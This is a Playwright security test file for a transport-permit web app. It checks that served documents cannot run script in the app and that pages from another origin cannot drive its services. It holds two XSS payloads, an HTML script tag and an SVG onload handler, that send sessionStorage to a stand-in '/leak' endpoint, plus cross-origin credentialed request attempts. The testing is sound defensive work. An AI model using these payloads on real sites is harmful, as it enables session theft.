import { type Page, expect, test } from '@playwright/test';

import { control, seedSignedInSession } from './control';
import { E2E_PORTS } from './ports';

// What must never act as the app: a document the service answers with a page, and a page of
// another origin calling the stand-ins.

const MARIA = { email: 'maria.santos@example.ph', password: 'Maria#2026' };
const DOCUMENT_FILE = '/api/v1/mobile/operator/document-file.php';
const CITIZEN = `http://127.0.0.1:${E2E_PORTS.citizen}`;
const TRANSPORT = `http://127.0.0.1:${E2E_PORTS.transport}`;

const visible = (locator: ReturnType<Page['getByText']>) => locator.filter({ visible: true });

test.beforeEach(async () => {
  await control.reset();
});

// Each answer tries to mark the page and to send the session it can read to the stand-in.
const LEAK = `${TRANSPORT}/leak`;
const hostile = [
  {
    kind: 'an HTML page',
    contentType: 'text/html',
    body: `<html><body><script>document.title='RAN';fetch('${LEAK}?s='+encodeURIComponent(JSON.stringify(sessionStorage)))</script></body></html>`,
  },
  {
    kind: 'an SVG image',
    contentType: 'image/svg+xml',
    body: `<svg xmlns="http://www.w3.org/2000/svg" onload="document.title='RAN';fetch('${LEAK}?s='+encodeURIComponent(JSON.stringify(sessionStorage)))"/>`,
  },
];

for (const answer of hostile) {
  test(`a document answered with ${answer.kind} never runs as a page of the app, and its tab has no opener`, async ({ page }) => {
    await seedSignedInSession(page, MARIA.email, MARIA.password);
    await page.goto('/transport/puv/submissions/SUB-1022?operator=OPR-2026-0042');
    await expect(visible(page.getByText('PUV-2026-01207'))).toBeVisible();
    await control.fault({ path: DOCUMENT_FILE, mode: 'not-json', status: 200, body: answer.body, contentType: answer.contentType });

    await visible(page.getByRole('button', { name: 'Preview Official Receipt' })).click();
    const popup = page.waitForEvent('popup');
    await visible(page.getByRole('button', { name: 'Open document in file viewer' })).click();
    const tab = await popup;
    // The fetched file has been shown in its tab: anything it could run has run by then.
    await tab.waitForURL((url) => url.protocol === 'blob:', { waitUntil: 'load' });

    expect(await control.requests('/leak')).toEqual([]);
    expect(await tab.title()).not.toBe('RAN');
    expect(await page.title()).not.toBe('RAN');
    expect(await tab.evaluate(() => window.opener === null)).toBe(true);
    // The file was fetched: what stopped it was the way it is shown.
    expect((await control.requests(DOCUMENT_FILE)).length).toBeGreaterThan(0);
  });
}

test('a page of another origin cannot drive the stand-ins, with or without a preflight', async ({ page }) => {
  // Any site the citizen visits while the stand-ins run.
  await page.route('http://other.example/**', (route) => route.fulfill({ contentType: 'text/html', body: '<html><body>elsewhere</body></html>' }));
  await page.goto('http://other.example/');
  const attempts = await page.evaluate(
    async ({ citizen, transport }) => {
      const account = { first_name: 'Eve', has_no_middle_name: true, last_name: 'Cruz', password: 'Eve#2026xy', email: 'eve.cruz@example.ph' };
      const tries: [string, RequestInit][] = [
        // A simple request: the browser sends it without asking first.
        [`${citizen}/api/citizen/register.php`, { method: 'POST', credentials: 'include', headers: { 'Content-Type': 'text/plain' }, body: JSON.stringify(account) }],
        // A preflighted one.
        [`${citizen}/api/citizen/register.php`, { method: 'POST', credentials: 'include', headers: { 'Content-Type': 'application/json' }, body: JSON.stringify(account) }],
        [`${transport}/api/v1/mobile/auth/session.php`, { method: 'POST', headers: { 'Content-Type': 'text/plain' }, body: JSON.stringify({ identifier: 'maria.santos@example.ph', password: 'Maria#2026' }) }],
      ];
      const outcomes: string[] = [];
      for (const [url, init] of tries) {
        try {
          const response = await fetch(url, init);
          outcomes.push(`read ${response.status}`);
        } catch {
          outcomes.push('blocked');
        }
      }
      return outcomes;
    },
    { citizen: CITIZEN, transport: TRANSPORT },
  );
  expect(attempts).toEqual(['blocked', 'blocked', 'blocked']);

  // Nothing was acted on: the account does not exist.
  const check = await fetch(`${CITIZEN}/api/citizen/check-account.php`, {
    method: 'POST',
    headers: { 'Content-Type': 'application/json' },
    body: JSON.stringify({ email: 'eve.cruz@example.ph' }),
  });
  expect(((await check.json()) as { exists: boolean }).exists).toBe(false);
});
